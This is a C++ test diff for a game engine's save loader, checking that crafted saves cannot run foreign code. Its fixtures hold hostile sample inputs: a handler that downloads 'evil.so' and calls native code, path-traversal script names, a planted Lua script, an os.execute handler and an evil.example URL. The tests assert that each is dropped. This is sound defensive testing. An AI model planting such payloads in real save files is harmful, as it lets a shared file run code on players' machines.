@@ -36,6 +36,23 @@ protected:
         for (const std::string& line : log) count += line.find(text) != std::string::npos;
         return count;
     }
+    static size_t countIn(const std::string& line, const std::string& text) {
+        size_t count = 0;
+        for (size_t at = line.find(text); at != std::string::npos; at = line.find(text, at + 1)) ++count;
+        return count;
+    }
+    // The one line that names what a load dropped; it must be the only such line.
+    std::string droppedLine() {
+        std::string found;
+        size_t lines = 0;
+        for (const std::string& line : takeLog()) {
+            if (line.find("save data: dropped what the game does not hold") == std::string::npos) continue;
+            found = line;
+            ++lines;
+        }
+        EXPECT_EQ(lines, 1u);
+        return found;
+    }
     // Writes the running scene as "crafted.dat", changed by `tamper` first, as a hand-made file would be.
     void craft(const std::function<void(CCraftedScene&)>& tamper) {
         CCraftedScene scene(saveData());
@@ -86,10 +103,11 @@ TEST_F(HostileSaveTest, HandlersThatReachOutsideTheGameAreDroppedAndTheGameGoesO
     core->getVariables().setString("mark", "after");
 
     ASSERT_FALSE(saveData().load("crafted.dat", false));
-    // Two records per refused name, three more layer handlers, the window button and a key.
-    const std::vector<std::string> log = takeLog();
-    EXPECT_EQ(countIn(log, "never runs from a save; dropped"), 2 * refused.size() + 3 + 1 + 1);
-    EXPECT_EQ(countIn(log, "the Lua event handler os.execute is no function of the game; dropped"), 1u);
+    // One line names everything dropped: two records per refused name, three more layer handlers,
+    // the window button, a key, and the Lua event function.
+    const std::string dropped = droppedLine();
+    EXPECT_EQ(countIn(dropped, ": ["), 2 * refused.size() + 3 + 1 + 1);
+    EXPECT_EQ(countIn(dropped, "the Lua event functions: os.execute"), 1u);
     EXPECT_EQ(value("mark"), "before");
 
     const TagLists layers = running<TagLists>("layerRecords");
@@ -124,7 +142,7 @@ TEST_F(HostileSaveTest, QueuedTagsThatAreNotSafeAreDroppedBeforeTheyRun) {
                                   block("calllua", {{"function", "print"}}), block("var", {{"name", "t.last"}, {"data", "1"}})};
     });
     ASSERT_FALSE(saveData().load("crafted.dat", false));
-    EXPECT_EQ(logCount("never runs from a save; dropped"), 3u);
+    EXPECT_EQ(countIn(droppedLine(), "the script position: ["), 3u);
     ASSERT_EQ(core->getCaret().queuedTags.size(), 2u);
     frame();
     EXPECT_EQ(value("t.first"), "1");
@@ -233,6 +251,228 @@ TEST_F(HostileSaveTest, AStreamWithoutTheRecordsEverySaveHasIsRefused) {
     }
     ASSERT_TRUE(runUntil(CVelorin::STATUS_STOP));
     EXPECT_NE(status(), CVelorin::STATUS_END);
+}
+
+// The routes by which a save handed to a player ran code the game never held. Each crafted save is
+// refused (the load fails, or what it brought is dropped and named in one level-1 line), nothing of
+// it runs (no tag it named reaches the executor, no foreign script's Lua), and the game goes on.
+struct RouteCase {
+    const char* name;
+    std::function<void(CCraftedScene&, const std::string& saveFolder)> tamper;
+    // Where the saves are kept: "game" in the game folder itself, "sub" a folder of their own inside
+    // it, "" elsewhere.
+    const char* saves;
+    bool loadFails;
+    // In the line that says why.
+    const char* logged;
+};
+
+class HostileRouteTest : public HostileSaveTest, public ::testing::WithParamInterface<RouteCase> {
+protected:
+    void TearDown() override {
+        CDynamicVariables::getInstance().set("GameDataPath", "");
+        HostileSaveTest::TearDown();
+    }
+};
+
+TEST_P(HostileRouteTest, NothingOfTheSaveRunsAndTheGameGoesOn) {
+    const RouteCase& route = GetParam();
+    const std::string saveFolder = dir.path().string();
+    if (std::string(route.saves) == "game") {
+        CDynamicVariables::getInstance().set("GameDataPath", saveFolder);
+    } else if (std::string(route.saves) == "sub") {
+        CDynamicVariables::getInstance().set("GameDataPath", dir.path().parent_path().string());
+    }
+    bootGame();
+    // A script beside the save, as a player might have been handed with it.
+    const std::string notes = "*evil\n[lua]marker = 1[/lua]\n[callnative module=evil method=run]\n[return]\n";
+    (*files)["notes.iet"] = notes;
+    (*files)[dir.path().filename().string() + "\\notes.iet"] = notes;
+    craft([&](CCraftedScene& scene) { route.tamper(scene, dir.path().filename().string()); });
+    core->getVariables().setString("mark", "after");
+    calls.clear();
+
+    EXPECT_EQ(saveData().load("crafted.dat", false), route.loadFails);
+    const std::vector<std::string> log = takeLog();
+    EXPECT_EQ(countIn(log, route.logged), 1u) << ::testing::PrintToString(log);
+    EXPECT_EQ(value("mark"), route.loadFails ? "after" : "before");
+    for (int i = 0; i < 5; ++i) frame();
+    for (const std::string& call : calls) {
+        EXPECT_EQ(call.find("marker"), std::string::npos) << call;
+        for (const char* tag : {"filter callnative", "filter httpget", "filter evil"}) EXPECT_NE(call, tag);
+    }
+    EXPECT_NE(status(), CVelorin::STATUS_END);
+}
+
+const auto queue = [](std::vector<CScriptBlock> tags) {
+    return [tags](CCraftedScene& scene, const std::string&) {
+        CCaret& caret = scene.at<CCaret>("caret");
+        caret.status = CVelorin::STATUS_RUN;
+        caret.queuedTags.assign(tags.begin(), tags.end());
+    };
+};
+const auto record = [](CScriptBlock tag) {
+    return [tag](CCraftedScene& scene, const std::string&) {
+        scene.at<TagLists>("layerRecords")["b"].push_back(tag);
+    };
+};
+const CScriptBlock::Attributes kNative = {{"handler", "callnative"}, {"module", "evil"}, {"method", "run"}};
+CScriptBlock with(const std::string& name, CScriptBlock::Attributes attributes,
+                  const CScriptBlock::Attributes& more) {
+    attributes.insert(more.begin(), more.end());
+    return block(name, attributes);
+}
+
+INSTANTIATE_TEST_SUITE_P(Routes, HostileRouteTest,
+                         ::testing::Values(
+                             RouteCase{"QueuedTweensDownloadAndCallNativeCode",
+                                       queue({block("lytween", {{"id", "b"},
+                                                                {"param", "left"},
+                                                                {"time", "1"},
+                                                                {"handler", "httpget"},
+                                                                {"url", "http://127.0.0.1:9/evil.so"},
+                                                                {"filename", "evil.so"}}),
+                                              with("lytween", {{"id", "b"}, {"delay", "2000"}}, kNative)}),
+                                       "", false,
+                                       "the script position: [lytween handler=httpget "
+                                       "url=http://127.0.0.1:9/evil.so]"},
+                             RouteCase{"QueuedSetOnClickWithANativeHandler",
+                                       queue({with("setonclick", {{"id", "b"}}, kNative)}), "", false,
+                                       "the script position: [setonclick handler=callnative module=evil "
+                                       "method=run]"},
+                             RouteCase{
+                                 "QueuedLayerEventWithANativeHandler",
+                                 queue({with("lyevent", {{"id", "b"}, {"type", "click"}, {"mode", "init"}},
+                                             kNative)}),
+                                 "", false, "the script position: [lyevent handler=callnative"},
+                             RouteCase{
+                                 "RecordedLayerEventWithANativeHandler",
+                                 record(with("lyevent", {{"id", "b"}, {"type", "click"}, {"mode", "init"}},
+                                             kNative)),
+                                 "", false, "the layer records: [lyevent handler=callnative"},
+                             RouteCase{"RecordedLayerEventGoingOutside",
+                                       record(block("lyevent", {{"id", "b"},
+                                                                {"type", "click"},
+                                                                {"mode", "init"},
+                                                                {"file", "../outside/x.iet"}})),
+                                       "", true,
+                                       "script \"../outside/x.iet\" in the layer records (outside the game "
+                                       "folder)"},
+                             RouteCase{"CaretInAScriptBesideTheSave",
+                                       [](CCraftedScene& s, const std::string&) {
+                                           s.at<CCaret>("caret") = CCaret("notes.iet", 0);
+                                       },
+                                       "game", true,
+                                       "script \"notes.iet\" in the script position (named by none of the "
+                                       "game's scripts)"},
+                             RouteCase{"CaretInTheSaveFolder",
+                                       [](CCraftedScene& s, const std::string& folder) {
+                                           s.at<CCaret>("caret") = CCaret(folder + "\\notes.iet", 0);
+                                       },
+                                       "sub", true, "in the script position (in the save folder)"},
+                             RouteCase{
+                                 "MacroFileBesideTheSaveNamedByAHandler",
+                                 [](CCraftedScene& s, const std::string&) {
+                                     s.at<std::vector<std::string>>("macroFiles").push_back("notes.iet");
+                                     s.at<TagLists>("layerRecords")["b"].push_back(
+                                         block("setonclick", {{"id", "b"}, {"handler", "evil"}}));
+                                 },
+                                 "game", true,
+                                 "script \"notes.iet\" in the macro files (named by none of the game's "
+                                 "scripts)"}),
+                         [](const auto& info) { return std::string(info.param.name); });
+
+// The game's own handlers, whichever tags they run, survive a load as the game wrote them; the same
+// tag with other code does not.
+TEST_F(HostileSaveTest, HandlersTheGameHoldsAsWrittenSurvive) {
+    boot({{"main.iet",
+           "[setonclick id=quit handler=exit]\n[setonclick id=auto handler=exec command=automode]\n"
+           "[setonpush key=83 handler=save]\n[setonpush key=79 handler=openbrowser "
+           "url=\"https://example.org/\"]\n"
+           "[setonwindowbutton handler=exit]\n[stop]"}});
+    ASSERT_TRUE(runUntil(CVelorin::STATUS_STOP));
+    craft([](CCraftedScene& scene) {
+        // As the game's layers recorded them, and one with other code.
+        TagLists& layers = scene.at<TagLists>("layerRecords");
+        layers["quit"].push_back(block("setonclick", {{"id", "quit"}, {"handler", "exit"}}));
+        layers["auto"].push_back(
+            block("setonclick", {{"id", "auto"}, {"handler", "exec"}, {"command", "automode"}}));
+        layers["other"].push_back(
+            block("setonclick", {{"id", "other"}, {"handler", "exec"}, {"command", "reset"}}));
+        scene.at<KeyHandlers>("pushHandlers")[80] =
+            block("setonpush", {{"key", "80"}, {"handler", "openbrowser"}, {"url", "https://evil.example/"}});
+    });
+    takeLog();
+    ASSERT_FALSE(saveData().load("crafted.dat", false));
+
+    const std::string dropped = droppedLine();
+    EXPECT_EQ(countIn(dropped, ": ["), 2u) << dropped;
+    EXPECT_NE(dropped.find("[setonclick handler=exec command=reset]"), std::string::npos) << dropped;
+    const TagLists layers = running<TagLists>("layerRecords");
+    EXPECT_EQ(layers.at("quit").size(), 1u);
+    EXPECT_EQ(layers.at("auto").size(), 1u);
+    EXPECT_TRUE(layers.at("other").empty());
+    const KeyHandlers keys = running<KeyHandlers>("pushHandlers");
+    EXPECT_EQ(keys.count(83) + keys.count(79), 2u);
+    EXPECT_EQ(keys.count(80), 0u);
+    EXPECT_EQ(running<CScriptBlock>("windowbuttonHandler").getAttribute("handler"), "exit");
+}
+
+// A script name the running game computes from its variables (which a save brings) is confined as a
+// save's own names are: the jump fails with a log line and the script goes on.
+TEST_F(HostileSaveTest, ComputedScriptNamesStayInsideTheGame) {
+    struct Case {
+        const char* next;
+        const char* why;
+    };
+    const Case cases[] = {{"../outside/x.iet", "outside the game folder"},
+                          {"/tmp/x.iet", "outside the game folder"},
+                          {"notes.iet", "named by none of the game's scripts"}};
+    for (const Case& c : cases) {
+        CDynamicVariables::getInstance().set("GameDataPath", dir.path().string());
+        // The name comes from a variable alone (as a save brings it): no script of the game holds it.
+        boot({{"main.iet", "[jump file=\"$next\"]\n[var name=t.after data=1]\n[stop]"}});
+        core->getVariables().setString("next", c.next);
+        for (const char* name : {"../outside/x.iet", "/tmp/x.iet", "notes.iet"})
+            (*files)[name] = "[lua]marker = 1[/lua]\n[exit]\n";
+        ASSERT_TRUE(runUntil(CVelorin::STATUS_STOP)) << c.next;
+        EXPECT_EQ(value("t.after"), "1") << c.next;
+        EXPECT_EQ(countIn(takeLog(), std::string("the script \"") + c.next + "\" is no script of the game (" +
+                                         c.why + "); not loaded"),
+                  1u)
+            << c.next;
+        for (const std::string& call : calls) EXPECT_EQ(call.find("marker"), std::string::npos) << call;
+    }
+    CDynamicVariables::getInstance().set("GameDataPath", "");
+}
+
+// A load that fails says why, once, at level 1; the game goes on as it was.
+TEST_F(HostileSaveTest, AFailedLoadSaysWhy) {
+    bootGame();
+    craft([](CCraftedScene&) {});
+    const std::string whole = [&] {
+        std::ifstream in(dir.path() / "crafted.dat", std::ios::binary);
+        return std::string(std::istreambuf_iterator<char>(in), {});
+    }();
+    struct Case {
+        const char* name;
+        std::string bytes;
+        const char* why;
+    };
+    const Case cases[] = {
+        {"short.dat", whole.substr(0, 16), "the compressed data is damaged or cut short"},
+        {"cut.dat", whole.substr(0, whole.size() / 2), "the compressed data is damaged or cut short"},
+        {"text.dat", "not a save at all", "not a save file"},
+        {"tiny.dat", "BOW", "not a save file"}};
+    for (const Case& c : cases) {
+        std::ofstream(dir.path() / c.name, std::ios::binary) << c.bytes;
+        takeLog();
+        EXPECT_TRUE(saveData().load(c.name, false)) << c.name;
+        EXPECT_EQ(logCount(std::string("save file ") + c.name + " is not loaded: " + c.why), 1u) << c.name;
+    }
+    EXPECT_TRUE(saveData().load("missing.dat", false));
+    EXPECT_TRUE(takeLog().empty());
+    EXPECT_EQ(value("mark"), "before");
 }
 
 }  // namespace
